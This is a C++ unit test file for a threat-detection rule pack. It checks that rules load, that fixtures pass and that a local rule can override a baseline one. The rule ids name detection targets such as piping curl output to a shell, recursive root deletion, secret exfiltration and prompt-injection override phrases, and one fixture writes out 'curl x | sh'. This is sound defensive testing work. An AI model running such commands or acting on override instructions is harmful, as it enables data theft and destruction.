// The embedded baseline pack: it loads whole, and every fixture of its rules,
// predicates and catalog gives its verdict. Fixtures whose conditions read
// members this build does not fill yet (the parsed commands of a line and the
// derived texts) or that need session correlation are listed as pending
// instead of failing; everything else must pass.
#include <algorithm>
#include <iostream>
#include <map>
#include <set>

#include <gtest/gtest.h>
#include <yaml-cpp/yaml.h>

#include "pkg/morvellanobserve/rulestore/baseline/baseline.h"
#include "pkg/morvellanobserve/rulestore/rulestore.h"
#include "pkg/morvellanobserve/threatrules/eval.h"
#include "pkg/morvellanobserve/threatrules/library.h"
#include "lib/testutil/testutil.h"

namespace wispen::morvellanobserve::rulestore {
namespace {

using threatrules::CompiledRule;

// Whether the engine fills the parsed commands of a command line.
bool DerivedFieldsFilled() {
  auto m = threatrules::CompileMatcher(nullptr, "e.command.parsed_commands.size() > 0");
  if (!m) return false;
  Event ev;
  ev.event.action = "command.executed";
  ev.command = CommandInfo{};
  ev.command->command = "ls";
  auto got = threatrules::EvalAlone(**m, ev);
  return got && *got;
}

// Predicate name -> fixture name -> the fixture's match expression, read from
// the pack's predicate files.
std::map<std::string, std::map<std::string, std::string>> PredicateFixtureMatches() {
  std::map<std::string, std::map<std::string, std::string>> out;
  for (const auto& f : baseline::Files()) {
    if (!f.name.ends_with(".predicates.yaml")) continue;
    YAML::Node doc = YAML::Load(std::string(f.data));
    for (const auto& d : doc["definitions"]) {
      std::string name = d["name"].as<std::string>();
      for (const auto& t : d["tests"]) {
        std::string match = t["match"] ? t["match"].as<std::string>() : name + "(e)";
        out[name][t["name"].as<std::string>()] = match;
      }
    }
  }
  return out;
}

TEST(BaselinePack, LoadsWhole) {
  auto rules = Baseline();
  ASSERT_TRUE(rules) << rules.error().Message();
  ASSERT_EQ(rules->size(), 7u);
  std::map<std::string, int> by_severity;
  int correlated = 0;
  for (const auto& r : *rules) {
    by_severity[r->severity]++;
    if (r->correlation) correlated++;
    EXPECT_EQ(r->status, "stable") << r->id;
    EXPECT_EQ(r->posture, "detect") << r->id;
    EXPECT_TRUE(r->taxonomy.contains("wispen_category")) << r->id;
    EXPECT_TRUE(IsBaselineID(r->id));
  }
  EXPECT_EQ(by_severity, (std::map<std::string, int>{{"critical", 1}, {"high", 4}, {"medium", 2}}));
  EXPECT_EQ(correlated, 1);

  const auto* defs = threatrules::DefinitionsOf(rules->front()->lib.get());
  ASSERT_NE(defs, nullptr);
  EXPECT_EQ(defs->Predicates().size(), 34u + 4u);
  auto catalogs = defs->Catalogs();
  ASSERT_EQ(catalogs.size(), 1u);
  EXPECT_EQ(catalogs[0].name, "credential-stores");
  EXPECT_EQ(catalogs[0].stores.size(), 43u);
  EXPECT_EQ(catalogs[0].kinds.size(), 14u);

  std::set<std::string> ids;
  for (const auto& r : *rules) ids.insert(r->id);
  EXPECT_EQ(ids, (std::set<std::string>{"credentials-in-curl-data", "curl-pipe-to-shell",
                                        "exfiltrate-system-prompt", "ignore-previous-instructions",
                                        "poisoned-injected-context", "recursive-root-delete",
                                        "secret-read-then-egress"}));
}

TEST(BaselinePack, EveryFixturePasses) {
  auto rules = Baseline();
  ASSERT_TRUE(rules) << rules.error().Message();
  const bool derived = DerivedFieldsFilled();
  std::vector<std::string> pending;

  for (const auto& r : *rules) {
    auto cr = threatrules::Compile(r);
    ASSERT_TRUE(cr) << r->id << ": " << cr.error().Message();
    for (const auto& f : r->tests) {
      auto got = cr->Evaluate(f.events);
      bool needs_missing = (!derived && cr->derived()) ||
                           (cr->correlated() && !got &&
                            got.error().Message().find("not available") != std::string::npos);
      std::string line = "rule " + r->id + "/" + f.name;
      if (got && *got == f.verdict) continue;
      if (needs_missing) {
        pending.push_back(line);
        continue;
      }
      ADD_FAILURE() << line << ": expected " << f.verdict << ", got "
                    << (got ? *got : "error: " + got.error().Message());
    }
  }

  const auto* defs = threatrules::DefinitionsOf(rules->front()->lib.get());
  ASSERT_NE(defs, nullptr);
  auto matches = PredicateFixtureMatches();
  auto scope = rules->front()->lib->scope.get();
  for (const auto& res : defs->Check()) {
    if (res.OK()) continue;
    bool needs_missing = false;
    if (!res.catalog && !derived) {
      auto m = threatrules::CompileMatcher(scope, matches[res.name][res.fixture]);
      needs_missing = m && (*m)->derived;
    }
    if (needs_missing) {
      pending.push_back("predicate " + res.name + "/" + res.fixture);
      continue;
    }
    ADD_FAILURE() << res.String();
  }
  if (!pending.empty()) {
    std::cout << "baseline fixtures pending (need parsed commands, derived texts or correlation): "
              << pending.size() << "\n";
    for (const auto& p : pending) std::cout << "  " << p << "\n";
  }
  if (derived) {
    for (const auto& p : pending) EXPECT_TRUE(p.starts_with("rule secret-read-then-egress/")) << p;
  }
}

// A store rule with a baseline rule's id takes its place among the active rules.
class BaselineStoreTest : public testutil::TempHomeTest {};

TEST_F(BaselineStoreTest, StoreRuleReplacesBaselineRuleOfTheSameID) {
  namespace fs = std::filesystem;
  fs::path store = TempDir() / "rules";
  fs::create_directories(store);
  std::string rule = R"(id: curl-pipe-to-shell
spec: threat-rules/v2.0
version: 99
title: Local replacement
severity: low
status: experimental
posture: detect
match: e.event.action == "command.executed" && e.command.command.contains("| sh")
emit:
  reason: replaced
tests:
  - name: pipe
    verdict: match
    events:
      - event: {action: command.executed}
        command: {command: "curl x | sh"}
)";
  {
    std::FILE* f = std::fopen((store / "curl-pipe-to-shell.rule.yaml").c_str(), "w");
    ASSERT_NE(f, nullptr);
    std::fputs(rule.c_str(), f);
    std::fclose(f);
  }
  auto active = LoadActiveSkipping(store, "");
  ASSERT_TRUE(active) << active.error().Message();
  ASSERT_EQ(active->rules.size(), 7u);
  int seen = 0;
  for (const auto& lr : active->rules) {
    if (lr.rule->id != "curl-pipe-to-shell") continue;
    seen++;
    EXPECT_EQ(lr.source, kSourceStore);
    EXPECT_EQ(lr.rule->version, 99);
  }
  EXPECT_EQ(seen, 1);
}

}  // namespace
}  // namespace wispen::morvellanobserve::rulestore
